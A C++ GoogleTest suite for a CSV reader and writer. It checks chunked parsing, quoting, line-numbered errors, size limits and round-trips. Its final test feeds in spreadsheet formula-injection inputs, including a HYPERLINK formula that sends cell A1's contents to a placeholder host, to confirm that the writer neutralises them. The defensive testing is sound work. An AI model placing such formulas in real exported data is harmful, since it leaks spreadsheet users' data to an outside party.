#include "csv/csv.h"

#include <algorithm>
#include <cstring>
#include <string>
#include <vector>

#include <gtest/gtest.h>

namespace {

// A source that hands out the text in pieces of at most `piece` bytes, so records cross buffer edges.
csv::Source FromText(std::string text, std::size_t piece) {
    // The position lives on the heap because the lambda is not mutable; copies of the source also
    // share it and so continue from the same place.
    auto pos = std::make_shared<std::size_t>(0);
    return [text = std::move(text), piece, pos](char* dst,
                                                std::size_t n) -> base::Result<std::size_t, std::string> {
        // Once the text is used up this is 0, which is how the reader learns that the input has
        // ended.
        const std::size_t got = std::min({n, piece, text.size() - *pos});
        std::memcpy(dst, text.data() + *pos, got);
        *pos += got;
        return got;
    };
}

using Records = std::vector<std::vector<std::string>>;

base::Result<Records, std::string> ReadAll(const std::string& text, std::size_t piece = 1 << 16,
                                           csv::Limits limits = {}) {
    csv::Reader reader(FromText(text, piece), limits);
    Records out;
    std::vector<std::string> fields;
    for (;;) {
        auto more = reader.next(fields);
        if (!more) {
            return base::Fail(more.error());
        }
        if (!*more) {
            return out;
        }
        out.push_back(fields);
    }
}

TEST(Csv, ReadsWhatSpreadsheetsWrite) {
    struct Case {
        std::string name, text;
        Records want;
    } cases[] = {
        {"empty input", "", {}},
        {"plain, LF", "a,b\n1,2\n", {{"a", "b"}, {"1", "2"}}},
        {"CRLF and no final line end", "a,b\r\n1,2", {{"a", "b"}, {"1", "2"}}},
        {"empty fields", ",x,\n", {{"", "x", ""}}},
        {"quotes, commas and line breaks",
         "\"a,b\",\"say \"\"hi\"\"\",\"two\r\nlines\"\n",
         {{"a,b", "say \"hi\"", "two\r\nlines"}}},
        {"quoted field at the end of input", "\"x\"", {{"x"}}},
        {"byte order mark skipped", "\xEF\xBB\xBFstreet\nMain\n", {{"street"}, {"Main"}}},
        {"non-ASCII kept as bytes", "Côte-des-Neiges,Straße\n", {{"Côte-des-Neiges", "Straße"}}},
        {"a blank line is one empty field", "a\n\nb\n", {{"a"}, {""}, {"b"}}},
    };
    for (const auto& c : cases) {
        // In pieces of one byte, the CRLF pairs, doubled quotes and the three-byte mark all arrive
        // split, so the reader must carry its state from one call to the next.
        for (std::size_t piece : {std::size_t{1}, std::size_t{3}, std::size_t{1 << 16}}) {
            auto got = ReadAll(c.text, piece);
            ASSERT_TRUE(got) << c.name << ": " << got.error();
            EXPECT_EQ(*got, c.want) << c.name << " in pieces of " << piece;
        }
    }
}

TEST(Csv, MalformedRecordsAreErrorsWithTheirLine) {
    struct Case {
        std::string text, want;
    } cases[] = {
        {"a,b\nx\"y\n", "line 2: a quote inside an unquoted field"},
        {"\"a\"b\n", "line 1: text after a closing quote"},
        {"ok\n\"never\nclosed", "line 2: a quoted field does not close"},
    };
    for (const auto& c : cases) {
        auto got = ReadAll(c.text);
        ASSERT_FALSE(got) << c.text;
        EXPECT_EQ(got.error(), c.want);
    }
}

TEST(Csv, LineNumbersCountBreaksInsideQuotes) {
    csv::Reader reader(FromText("h\n\"a\nb\"\nc\n", 2));
    std::vector<std::string> fields;
    std::vector<std::int64_t> lines;
    while (*reader.next(fields)) {
        lines.push_back(reader.line());
    }
    EXPECT_EQ(lines, (std::vector<std::int64_t>{1, 2, 4}));
}

TEST(Csv, WrittenRecordsReadBackUnchanged) {
    const std::vector<std::vector<std::string>> rows = {
        {"plain", "with,comma", "with \"quote\"", "two\nlines", " padded ", "", "né"},
        {"1", "2.5", "-3"},
    };
    std::string text;
    for (const auto& row : rows) {
        csv::AppendRecord(text, std::vector<std::string_view>(row.begin(), row.end()));
    }
    // Only fields that need quotes get them. The prefix is 6 characters for plain and its comma,
    // 13 and 17 for the next two fields, and 9 of the fourth: 45.
    EXPECT_EQ(text.substr(0, 45), "plain,\"with,comma\",\"with \"\"quote\"\"\",\"two\nline");
    auto back = ReadAll(text, 5);
    ASSERT_TRUE(back) << back.error();
    EXPECT_EQ(*back, rows);
}

TEST(Csv, RecordsPastTheLimitsAreErrorsWithTheirLine) {
    struct Case {
        std::string name, text;
        csv::Limits limits;
        std::string want;  // the error; empty when the text reads
    } cases[] = {
        {"fields at the bound", "a,b,c\n1,2,3\n", {.fields = 3}, ""},
        {"one field more", "a,b,c\n1,2,3,4\n", {.fields = 3}, "line 2: more than 3 columns"},
        {"empty fields count", ",,,\n", {.fields = 3}, "line 1: more than 3 columns"},
        {"commas inside quotes are no fields", "\"a,b,c,d\"\n", {.fields = 1}, ""},
        {"bytes at the bound", "abcd\nefgh", {.record_bytes = 5}, ""},
        {"one byte more", "ab\nabcdef\n", {.record_bytes = 5}, "line 2: the line is longer than 5 bytes"},
        {"a quoted line break counts",
         "\"ab\ncd\"\n",
         {.record_bytes = 6},
         "line 1: the line is longer than 6 bytes"},
        {"a record that never ends",
         std::string(1 << 20, 'x'),
         {.record_bytes = 64},
         "line 1: the line is longer than 64 bytes"},
        {"no limits", std::string(1 << 16, ','), {}, ""},
    };
    for (const auto& c : cases) {
        for (std::size_t piece : {std::size_t{1}, std::size_t{1 << 16}}) {
            auto got = ReadAll(c.text, piece, c.limits);
            EXPECT_EQ(got ? "" : got.error(), c.want) << c.name << " in pieces of " << piece;
        }
    }
}

// The reader stops at a bound while it reads: a huge record past it is neither read on nor held.
TEST(Csv, ReadingStopsAtTheBound) {
    auto served = std::make_shared<std::size_t>(0);
    csv::Reader reader(
        [served](char* dst, std::size_t n) -> base::Result<std::size_t, std::string> {
            std::memset(dst, ',', n);
            *served += n;
            return n;
        },
        {.fields = 256});
    std::vector<std::string> fields;
    auto got = reader.next(fields);
    ASSERT_FALSE(got);
    EXPECT_EQ(got.error(), "line 1: more than 256 columns");
    EXPECT_LE(*served, std::size_t{1} << 17);
    EXPECT_LE(fields.size(), 256u);
    auto after = reader.next(fields);
    ASSERT_TRUE(after);
    EXPECT_FALSE(*after);
}

TEST(Csv, SpreadsheetCellsNeverStartAFormula) {
    struct Case {
        std::string field;
        bool formula;
        std::string want;
    } cases[] = {
        {"=HYPERLINK(\"http://x.example/?\"&A1)", true, "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1)\""},
        {"+1 403", true, "'+1 403"},
        {"-2+3", true, "'-2+3"},
        {"@SUM(A1)", true, "'@SUM(A1)"},
        {"\tcmd", true, "'\tcmd"},
        {"\rcmd", true, "\"'\rcmd\""},
        {"=a,b", true, "\"'=a,b\""},
        {" =padded", false, "\" =padded\""},
        {"a=b", false, "a=b"},
        {"'quoted", false, "'quoted"},
        {"", false, ""},
        {"Côte", false, "Côte"},
    };
    for (const auto& c : cases) {
        std::string out;
        csv::AppendTextCell(out, c.field);
        EXPECT_EQ(out, c.want) << c.field;
        EXPECT_EQ(csv::StartsFormula(c.field), c.formula) << c.field;
    }

    // Number columns are written as they are, a negative count included; unmarked fields are text.
    std::string record;
    csv::AppendSpreadsheetRecord(record, {"-3", "-3", "=1", "@x"}, {true, false, true});
    EXPECT_EQ(record, "-3,'-3,=1,'@x\r\n");
}

}  // namespace
